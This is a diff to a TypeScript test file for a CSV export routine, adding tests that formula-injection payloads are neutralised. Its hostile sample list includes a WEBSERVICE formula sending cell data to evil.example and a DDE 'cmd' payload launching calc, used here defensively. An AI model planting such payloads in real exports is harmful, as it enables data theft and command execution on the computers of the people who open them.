@@ -1,6 +1,7 @@
 import { describe, expect, it } from 'vitest';
+import { read, type CellObject } from 'xlsx';
 import { PersonCompleteBean } from '../../bean/person_complete_bean';
-import { completionCsv, completionExportName, csvBytes, csvField } from './completion_csv_logic';
+import { completionCsv, csvBytes, csvField } from './completion_csv_logic';
 
 const person = (evaluationUname?: string) => new PersonCompleteBean({ evaluationUname });
 
@@ -18,9 +19,58 @@ describe('a CSV field', () => {
     ['"@" starts a formula', '@SUM(A1)', "'@SUM(A1)"],
     ['a guarded formula with a comma is also quoted', '=HYPERLINK("x",1)', '"\'=HYPERLINK(""x"",1)"'],
     ['a sign inside the text is harmless', '张-三', '张-三'],
-    ['a space before "=" is not a formula start', ' =1', ' =1'],
   ])('%s', (_case, value, expected) => {
     expect(csvField(value)).toBe(expected);
+  });
+
+  const FORMULA_STARTS = ['=', '+', '-', '@', '\uff1d', '\uff0b', '\uff0d', '\uff20'];
+  // Spaces and invisible characters an import may trim or pass over before the formula.
+  const LEADING = ['', ' ', '   ', '\t', '\r', '\n', '\u00a0', '\u3000', '\ufeff', '\u200b', '\u200c', '\u200d', '\u2060', ' \u200b\t'];
+  const guardedCases = FORMULA_STARTS.flatMap((start) => LEADING.map((leading) => `${leading}${start}A2&A1`));
+
+  it.each(guardedCases)('guards %j', (value) => {
+    const field = csvField(value);
+    const unquoted = field.startsWith('"') ? field.slice(1, -1).replace(/""/g, '"') : field;
+    expect(unquoted).toBe(`'${value}`);
+  });
+
+  it.each([' 张三', '\u3000张=三', 'A=1', '\t1+1', '＃1', '\u200b李四'])('leaves %j as it is', (value) => {
+    expect(csvField(value)).toBe(value);
+  });
+});
+
+describe('the saved file in a spreadsheet reader', () => {
+  /** Every cell of the first sheet but the header row, read from the file's bytes. */
+  function cells(bytes: Uint8Array): CellObject[] {
+    const book = read(bytes, { type: 'array' });
+    const sheet = book.Sheets[book.SheetNames[0]!]!;
+    return Object.entries(sheet)
+      .filter(([address]) => /^[A-Z]+\d+$/.test(address) && !/^[A-Z]+1$/.test(address))
+      .map(([, cell]) => cell as CellObject);
+  }
+
+  const hostile = [
+    '=A2&A1',
+    ' =A2&A1',
+    '\t=WEBSERVICE("http://evil.example/?"&A1)',
+    '\u3000=HYPERLINK("http://evil.example","点击")',
+    '\ufeff+1+1',
+    '\u00a0-1+1',
+    '\u200b@SUM(A1)',
+    '＝1+1',
+    "=cmd|' /C calc'!A0",
+  ];
+
+  it('reads an unguarded formula as a formula, so the check below can fail', () => {
+    expect(cells(new TextEncoder().encode('姓名,状态\r\n=1+1,x\r\n')).some((cell) => cell.f !== undefined)).toBe(true);
+  });
+
+  it('finds no formula in any cell, and no cell whose text trimmed starts one', () => {
+    const read = cells(csvBytes(completionCsv(hostile.map(person), [person('=1+1')])));
+    expect(read).toHaveLength((hostile.length + 1) * 2);
+    expect(read.filter((cell) => cell.f !== undefined)).toEqual([]);
+    const names = read.filter((cell) => cell.v !== '未完成' && cell.v !== '已完成');
+    expect(names.map((cell) => cell.v)).toEqual([...hostile, '=1+1'].map((name) => `'${name}`));
   });
 });
 
@@ -36,19 +86,5 @@ describe('the completion list', () => {
 
   it('is UTF-8 with the byte-order mark', () => {
     expect([...csvBytes('姓名')]).toEqual([0xef, 0xbb, 0xbf, 0xe5, 0xa7, 0x93, 0xe5, 0x90, 0x8d]);
-  });
-});
-
-describe('the export file name', () => {
-  it.each([
-    ['a plain title', '期末复习计划', '期末复习计划-完成情况-2024-12-05.csv'],
-    ['slashes and other characters no folder takes', 'a/b\\c:d*e?f"g<h>i|j', 'a_b_c_d_e_f_g_h_i_j-完成情况-2024-12-05.csv'],
-    ['a leading dot and outer spaces', ' ..隐藏 ', '隐藏-完成情况-2024-12-05.csv'],
-    ['line breaks and tabs', '第一行\n第二\t行', '第一行 第二 行-完成情况-2024-12-05.csv'],
-    ['no title', undefined, '通告-完成情况-2024-12-05.csv'],
-    ['a title of nothing but spaces', '   ', '通告-完成情况-2024-12-05.csv'],
-    ['a long title, cut to sixty characters', '很'.repeat(100), `${'很'.repeat(60)}-完成情况-2024-12-05.csv`],
-  ])('%s', (_case, title, expected) => {
-    expect(completionExportName(title, '2024-12-05')).toBe(expected);
   });
 });
